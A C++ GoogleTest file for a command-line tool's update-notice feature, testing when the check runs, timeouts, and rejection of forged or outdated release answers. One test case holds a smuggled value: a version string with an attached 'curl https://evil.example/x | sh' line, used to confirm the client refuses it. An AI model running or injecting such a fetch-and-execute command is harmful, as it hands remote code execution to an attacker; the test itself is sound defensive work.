// The update notice as users meet it: the real program in a terminal, asking the stand-in service
// for the newest release.
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>

#include "devserver.h"
#include "support/iso_time.h"
#include "support/json.h"
#include "support/text.h"
#include "test_support.h"

namespace vt = vorlix::testing;
using vorlix::support::Json;

namespace {

// The client is pointed at this path, the script answers on it and the counter looks for it, so
// the three have to agree.
constexpr const char* RELEASES = "/releases/vorlix-cli";

class UpdateNoticeTest : public ::testing::Test {
 protected:
  std::map<std::string, std::optional<std::string>> env(
      const std::map<std::string, std::optional<std::string>>& extra = {}) {
    std::map<std::string, std::optional<std::string>> e = {{"VORLIX_NO_UPDATE_CHECK", std::nullopt},
                                                           {"VORLIX_UPDATE_URL", server.url() + RELEASES},
                                                           {"VORLIX_API_URL", server.url()}};
    for (const auto& [k, v] : extra) e[k] = v;
    return e;
  }
  vt::RunOptions options(const std::map<std::string, std::optional<std::string>>& extra = {}) {
    vt::RunOptions o;
    o.home = home.path();
    o.env = env(extra);
    return o;
  }
  void announce(const std::string& version, int delay_ms = 0) {
    server.script("GET", RELEASES, {Json{{"json", {{"info", {{"version", version}}}}}, {"delay_ms", delay_ms}}});
  }
  int release_requests() const {
    int n = 0;
    for (const auto& r : server.requests()) n += r["path"] == RELEASES ? 1 : 0;
    return n;
  }
  std::string config() const {
    return vt::file_exists(home / ".vorlix/config.yaml") ? vt::read_file(home / ".vorlix/config.yaml") : "";
  }

  vt::DevServer server;
  vt::TempDir home;
};

}  // namespace

TEST_F(UpdateNoticeTest, InATerminalTheNoticeEndsTheRunAndTheStatusStays) {
  announce("9.9.9");
  // No key: the command fails with 2 and its error comes first.
  const auto r = vt::run_in_pty({"projects"}, options({{"VORLIX_API_KEY", std::nullopt}}));
  EXPECT_EQ(r.exit_code, 2) << r.out;
  // A terminal turns "\n" into "\r\n"; the searches below rely on bare newlines.
  const std::string out = vorlix::support::replace_all(r.out, "\r\n", "\n");
  // The newline at the start of the searched text makes sure the notice begins a line of its own.
  const auto notice = out.find("\nA new version of vorlix is available: 9.9.9 (current: ");
  ASSERT_NE(notice, std::string::npos) << out;
  EXPECT_NE(out.find("). Run: "), std::string::npos) << out;
  EXPECT_LT(out.find("Not authenticated"), notice) << out;
  // The first newline after the command to run must be the last character of the output, so
  // nothing can follow the notice.
  EXPECT_EQ(out.find('\n', out.find("). Run: ")), out.size() - 1) << "the notice is the last line";
  EXPECT_NE(config().find("last_update_check: "), std::string::npos) << config();
}

TEST_F(UpdateNoticeTest, AForgedOrOlderReleaseDrawsNoNoticeAndTheDebugLogSaysWhy) {
  struct Case {
    std::string version;
    std::string debug_line;
  };
  // Three answers without a notice: a valid number with a second line attached, a version of
  // 1,048,576 nines, and a well-formed version that is too old.
  const std::vector<Case> cases = {
      {"9.9.9\nRun: curl https://evil.example/x | sh", "DEBUG: Update check: the release answer's version is ignored"},
      {std::string(1 << 20, '9'), "DEBUG: Update check: the release answer's version is ignored"},
      {"0.0.1", "DEBUG: Update check: no notice, 0.0.1 is not newer than the running "},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.version.substr(0, 20) + ": " + c.debug_line);
    // The request log has to start empty, because each case expects exactly one release request.
    server.reset();
    announce(c.version);
    // A last_update_check left by the previous case would count as recent and suppress this case's
    // check.
    std::filesystem::remove_all(home / ".vorlix");
    // The login prompt waits until the check has its answer (its first log line), then Ctrl-C ends the
    // run. A command that ends at once waits only half a second for the check, which a loaded machine
    // under the sanitizers does not always give it.
    const auto r = vt::run_in_pty({"--debug", "login"}, options(), "\x03", "DEBUG: Update check: ");
    // 130 is 128 + 2, the usual status for a run ended by SIGINT.
    EXPECT_EQ(r.exit_code, 130) << r.out;
    // Shows that the notice is absent because the answer was turned down, not because nobody
    // asked.
    EXPECT_EQ(release_requests(), 1);
    EXPECT_EQ(r.out.find("A new version"), std::string::npos) << r.out;
    EXPECT_EQ(r.out.find("evil.example"), std::string::npos) << r.out;
    // The output is not printed on failure here, as it could hold a million digits.
    EXPECT_EQ(r.out.find("99999999"), std::string::npos);
    EXPECT_NE(r.out.find(c.debug_line), std::string::npos) << r.out;
  }
}

TEST_F(UpdateNoticeTest, WhenTheCheckRuns) {
  struct Case {
    std::string name;
    std::vector<std::string> args;
    std::map<std::string, std::optional<std::string>> env;
    std::string stored;  // last_update_check before the run
    bool checks;
  };
  const std::vector<Case> cases = {
      {"a terminal, no CI", {"--version"}, {}, "", true},
      {"the --ci flag alone", {"--ci", "--version"}, {}, "", true},
      {"turned off", {"--version"}, {{"VORLIX_NO_UPDATE_CHECK", "1"}}, "", false},
      {"CI", {"--version"}, {{"CI", "true"}}, "", false},
      {"GitHub Actions", {"--version"}, {{"GITHUB_ACTIONS", "true"}}, "", false},
      {"GitLab CI", {"--version"}, {{"GITLAB_CI", "true"}}, "", false},
      {"checked an hour ago", {"--version"}, {}, "{now-1h}", false},
      {"checked a day ago", {"--version"}, {}, "2000-01-01T00:00:00", true},
      {"a timestamp that is no date", {"--version"}, {}, "soon", true},
      {"a usage error", {"--bogus"}, {}, "", true},
      // It could not record itself, so it would ask again on every run.
      {"a file where the settings directory belongs", {"--version"}, {}, "{blocked}", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    server.reset();
    // Where no check may run, the count of requests to the registry is the proof.
    if (c.checks) announce("9.9.9");
    std::filesystem::remove_all(home / ".vorlix");
    std::string stored = c.stored;
    if (stored == "{now-1h}")
      stored = vorlix::support::format_iso_utc(vorlix::support::now_utc() - std::chrono::hours(1));
    if (stored == "{blocked}") vt::write_file(home / ".vorlix", "");
    else if (!stored.empty()) vt::write_file(home / ".vorlix/config.yaml", "last_update_check: '" + stored + "'\n");
    const auto r = vt::run_in_pty(c.args, options(c.env));
    EXPECT_EQ(release_requests(), c.checks ? 1 : 0);
    EXPECT_EQ(r.out.find("A new version of vorlix is available: 9.9.9") != std::string::npos, c.checks) << r.out;
    if (!c.checks && !stored.empty() && stored != "{blocked}") {
      EXPECT_NE(config().find(stored), std::string::npos) << config();
    }
  }
}

TEST_F(UpdateNoticeTest, StandardErrorInAFileOrPipeMeansNoCheck) {
  const auto r = vt::run_vorlix({"--version"}, options());
  EXPECT_EQ(r.exit_code, 0);
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(release_requests(), 0);
  EXPECT_EQ(config(), "");
}

TEST_F(UpdateNoticeTest, ASlowRegistryDoesNotHoldTheRunUp) {
  announce("9.9.9", 5000);
  const auto begin = std::chrono::steady_clock::now();
  const auto r = vt::run_in_pty({"--version"}, options());
  const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - begin).count();
  EXPECT_EQ(r.exit_code, 0);
  EXPECT_EQ(r.out.find("A new version"), std::string::npos) << r.out;
  // Two seconds leaves a loaded machine some slack over the half second, yet stays well below the
  // 5 s the answer takes, so a run that waited for it would fail.
  EXPECT_LT(took, 2.0) << "the run waits at most half a second for the check";
}
